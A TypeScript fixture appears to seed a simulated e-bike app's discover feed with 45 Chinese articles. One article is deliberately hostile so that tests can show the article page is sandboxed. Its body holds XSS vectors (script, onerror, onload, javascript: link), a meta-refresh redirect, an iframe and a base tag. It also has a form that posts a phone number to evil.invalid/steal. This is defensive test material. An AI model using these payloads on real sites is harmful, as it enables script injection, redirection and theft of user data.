// The discover feed's world: three banner pictures and 45 articles (25 riding tips, 20 smart
// knowledge), newest first, one of them hostile so the app's article page can be proved safe.

export interface SimArticle {
  id: number;
  kind: 1 | 2;
  title: string;
  nick_name: string;
  head_img: string;
  url: string;
  created_at: number;
  content: string;
}

export interface DiscoverWorld {
  bannerImages: string[];
  articles: SimArticle[];
}

/** The article whose body tries every way out of the page that shows it. */
export const HOSTILE_ARTICLE_ID = 3;
/** What the hostile article's code would set on the app's window if it ever ran. */
export const HOSTILE_FLAG = '__articleScriptRan';

const SET_FLAG = `parent.${HOSTILE_FLAG}=true;top.${HOSTILE_FLAG}=true`;

const HOSTILE_CONTENT = [
  '<p id="hostile-text">防盗小贴士：停车请锁好车 🛵 注意安全。</p>',
  `<script>${SET_FLAG}</script>`,
  `<img src=x onerror="${SET_FLAG}">`,
  `<svg onload="${SET_FLAG}" width="20" height="20"><circle cx="10" cy="10" r="8"/></svg>`,
  '<p><a id="top-link" href="https://evil.invalid/" target="_top">查看详情</a></p>',
  `<p><a id="script-link" href="javascript:${SET_FLAG}">立即领取</a></p>`,
  '<meta http-equiv="refresh" content="0;url=https://evil.invalid/">',
  '<iframe src="https://evil.invalid/frame"></iframe>',
  '<form action="https://evil.invalid/steal"><input name="phone"><button>提交</button></form>',
  '<base href="https://evil.invalid/">',
  '<img id="upgraded" src="http://pictures.invalid/demo/lock.png" alt="">',
].join('\n');

const TIPS = ['冬季骑行如何保养电池', '雨天骑行注意事项', '如何延长续航里程', '胎压检查小技巧', '夜间骑行灯光使用'];
const KNOWLEDGE = ['蓝牙感应解锁是什么', '电子围栏怎么设置', '固件升级能带来什么', '钥匙分享的使用方法'];

function article(i: number, now: number): SimArticle {
  const id = i + 1;
  // Five riding tips then four smart-knowledge articles, over and over: 25 and 20 of 45.
  const kind = i % 9 < 5 ? 1 : 2;
  const names = kind === 1 ? TIPS : KNOWLEDGE;
  const title = id === HOSTILE_ARTICLE_ID ? '车辆防盗小知识' : `${names[(i % 9) % names.length]} ${id}`;
  return {
    id,
    kind,
    title,
    nick_name: kind === 1 ? '骑行小助手' : '智能小课堂',
    head_img: 'demo/author.png',
    url: `demo/article_${id}.png`,
    created_at: now - i * 86400,
    content:
      id === HOSTILE_ARTICLE_ID
        ? HOSTILE_CONTENT
        : `<h3>${title}</h3><p id="article-text">第 ${id} 篇：出行前检查刹车与轮胎，骑行中保持车距。😊</p><p style="color:#23c565">祝您骑行愉快！</p>`,
  };
}

export function seedDiscover(now: number): DiscoverWorld {
  return {
    bannerImages: ['demo/banner_1.png', 'demo/banner_2.png', 'demo/banner_3.png'],
    articles: Array.from({ length: 45 }, (_, i) => article(i, now)),
  };
}

/** The list fields of an article, as the list path sends them. */
export function articleListJson(a: SimArticle): Record<string, unknown> {
  return { id: a.id, kind: a.kind, title: a.title, nick_name: a.nick_name, head_img: a.head_img, url: a.url, created_at: a.created_at };
}

/**
 * One page of a kind's articles (kind 0: every kind); index 0 and 1 are both the first page, so
 * the app's first page (0) and its next ones (2, 3, ...) follow on.
 */
export function articlePage(world: DiscoverWorld, kind: number, index: number, size: number): { total: number; list: Record<string, unknown>[] } {
  const of = world.articles.filter((a) => kind === 0 || a.kind === kind);
  const start = (Math.max(index, 1) - 1) * size;
  return { total: of.length, list: of.slice(start, start + size).map(articleListJson) };
}
